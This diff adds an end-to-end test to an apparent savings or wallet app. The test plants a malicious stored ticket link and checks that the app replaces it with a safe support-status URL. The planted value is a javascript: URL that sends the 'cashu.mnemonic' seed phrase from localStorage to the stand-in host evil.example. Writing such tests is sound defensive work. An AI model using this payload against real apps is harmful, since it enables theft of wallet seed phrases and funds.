@@ -271,6 +271,22 @@ describe('a report about a move', () => {
     await link.waitFor()
     expect(await link.getAttribute('href')).toBe(`https://support.kordava.com/t/${code}`)
   })
+
+  it('links a planted ticket whose stored link is a script to its status page instead', async () => {
+    const { page, savings } = await savingsPage()
+    await page.getByRole('button', { name: 'Move to savings' }).click()
+    await quoteAndConfirm(page, '1500')
+    await page.getByText('running', { exact: true }).waitFor()
+    const [order] = savings!.orders()
+    await page.evaluate((quote) => {
+      const planted = { [quote]: { code: 'EVIL1', url: 'javascript:fetch("https://evil.example/?"+localStorage.getItem("cashu.mnemonic"))', at: Date.now() } }
+      localStorage.setItem('kd.supportTickets', JSON.stringify(planted))
+    }, order.id)
+    await page.reload()
+    const link = page.getByRole('link', { name: 'Reported – ticket EVIL1 · open status' })
+    await link.waitFor()
+    expect(await link.getAttribute('href')).toBe('https://support.kordava.com/t/EVIL1')
+  })
 })
 
 describe('following moves', () => {
